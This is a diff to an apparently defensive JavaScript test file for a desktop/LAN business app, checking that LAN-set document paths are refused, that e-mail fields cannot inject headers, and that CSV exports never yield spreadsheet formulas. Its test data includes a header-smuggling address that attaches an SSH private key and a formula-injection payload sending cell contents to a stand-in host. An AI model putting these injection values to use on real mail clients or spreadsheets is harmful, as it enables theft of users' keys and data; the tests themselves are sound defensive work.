@@ -69,6 +69,24 @@ test('a path a LAN client set opens only inside the archive, and never with a pr
   ]);
 });
 
+test('a LAN client filing the path of a desktop document does not stop the desktop opening it', async () => {
+  const picked = await file(path.join(frame.host.dataDir + '-files', 'manuale haccp.pdf'));
+  await sql(frame, `INSERT INTO documents (category_id, title, file_name, file_path, path_set_at_desktop, created_by)
+    VALUES (1, 'Dal banco', 'x', '${picked}', 1, 1)`);
+  const desktopId = Number(await sql(frame, 'SELECT MAX(id) FROM documents'));
+  const lanId = await lanDocument(picked);
+  const before = (await opened(0)).length;
+
+  const outcome = await page.evaluate(async (ids) => {
+    const pathOf = (id) => window.shell.invoke('get_document_open_path', { documentId: id }).catch((error) => `refused: ${error}`);
+    const desktopPath = await pathOf(ids[0]);
+    return { lan: await pathOf(ids[1]), opened: await window.shell.opener.openPath(desktopPath).catch((error) => `refused: ${error}`) };
+  }, [desktopId, lanId]);
+  assert.match(outcome.lan, /^refused: /);
+  assert.equal(outcome.opened, null);
+  assert.deepEqual(await opened(before), [`file://${frame.host.dataDir}-files/manuale%20haccp.pdf`]);
+});
+
 test('a company e-mail set over the LAN cannot add headers to the mail', async () => {
   const hostile = 'a@b.it?attach=/home/user/.ssh/id_rsa&cc=spia@example.com';
   await sql(frame, `INSERT INTO companies (company_type, legal_name, email, created_by) VALUES ('customer', 'Bar', '${hostile}', 1)`);
@@ -96,22 +114,75 @@ test('a company e-mail set over the LAN cannot add headers to the mail', async (
   ]);
 });
 
-test('a stored text that a spreadsheet would run is exported as text', async () => {
-  const csv = await page.evaluate(async () => {
+// Reads CSV text as a spreadsheet does when told to split on `separator`: a
+// quote opens a quoted field only at the start of a field, elsewhere it is a
+// plain character; after a closing quote the rest up to the separator joins
+// the field; a line break outside quotes ends the row.
+function spreadsheetRows(text, separator) {
+  const rows = [[]];
+  let field = '';
+  let quoted = false;
+  let atFieldStart = true;
+  for (let i = 0; i < text.length; i += 1) {
+    const c = text[i];
+    if (quoted) {
+      if (c === '"' && text[i + 1] === '"') { field += '"'; i += 1; } else if (c === '"') quoted = false; else field += c;
+    } else if (c === '"' && atFieldStart) {
+      quoted = true;
+    } else if (c === separator || c === '\n' || c === '\r') {
+      rows.at(-1).push(field);
+      field = '';
+      if (c !== separator) {
+        if (c === '\r' && text[i + 1] === '\n') i += 1;
+        rows.push([]);
+      }
+      atFieldStart = true;
+      continue;
+    } else {
+      field += c;
+    }
+    atFieldStart = false;
+  }
+  if (field !== '' || rows.at(-1).length) rows.at(-1).push(field);
+  return rows.filter((row) => row.length);
+}
+
+// A cell a spreadsheet runs: its first character after blanks, quotes, tabs
+// and returns is a formula sign, unless the whole cell is a number.
+const isFormula = (cell) => /^[ "\t\r\n]*[=+\-@\uFF1D\uFF0B\uFF0D\uFF20]/.test(cell) && !/^-?\d+(\.\d+)?$/.test(cell);
+
+test('no stored text becomes a formula, whichever separator the spreadsheet splits on', async () => {
+  // Each stored text, and the cell it makes when the file is split on commas.
+  const cases = [
+    ['=HYPERLINK("http://x.example/?"&A1,"apri")', '\'=HYPERLINK("http://x.example/?"&A1,"apri")'],
+    ['+39 041 000', "'+39 041 000"],
+    ['-2+3', "'-2+3"],
+    ['@SUM(A1:A9)', "'@SUM(A1:A9)"],
+    ['\uFF1D1+1', "'\uFF1D1+1"],
+    ['  "=1+1', '\'  "=1+1'],
+    ['\t=1+1', "\t'=1+1"],
+    ['\r\n-1+1', "\r\n'-1+1"],
+    ['x;=COLLEGAMENTO.IPERTESTUALE("http://x.example")', 'x;\'=COLLEGAMENTO.IPERTESTUALE("http://x.example")'],
+    ['Rossi;Bianchi', 'Rossi;Bianchi'],
+    ['a\tb', 'a\tb'],
+    ['Molino, Rossi', 'Molino, Rossi'],
+    ['Caffè "Il Molo"', 'Caffè "Il Molo"'],
+    ['Via Roma 1 - piano 2', 'Via Roma 1 - piano 2'],
+    ['mario@molo.it', 'mario@molo.it'],
+  ];
+  const records = cases.flatMap(([stored]) => [{ name: 'n', note: stored }, { name: stored, note: 'n' }]);
+  records.push({ name: 'n', note: -5 });
+  const csv = await page.evaluate(async (rows) => {
     const { csvText } = await import('/scripts/csv.js');
-    const records = [
-      { name: '=HYPERLINK("http://x.example/?"&A1,"apri")', note: '+39 041 000' },
-      { name: '-2+3', note: '@SUM(A1:A9)' },
-      { name: '\tvia', note: 'Molino, Rossi' },
-      { name: -5, note: 'ok' },
-    ];
-    return csvText(['name', 'note'], records);
-  });
-  assert.equal(csv, 'name,note\n'
-    + '"\'=HYPERLINK(""http://x.example/?""&A1,""apri"")",\'+39 041 000\n'
-    + "'-2+3,'@SUM(A1:A9)\n"
-    + "'\tvia,\"Molino, Rossi\"\n"
-    + '-5,ok\n');
+    return csvText(['name', 'note'], rows);
+  }, records);
+
+  assert.deepEqual(spreadsheetRows(csv, ','), [['name', 'note'],
+    ...cases.flatMap(([, cell]) => [['n', cell], [cell, 'n']]), ['n', '-5']]);
+  for (const separator of [',', ';', '\t']) {
+    const formulas = spreadsheetRows(csv, separator).flat().filter(isFormula);
+    assert.deepEqual(formulas, [], `split on ${JSON.stringify(separator)}`);
+  }
 });
 
 test('pages take scripts, images and connections from the program only', async () => {
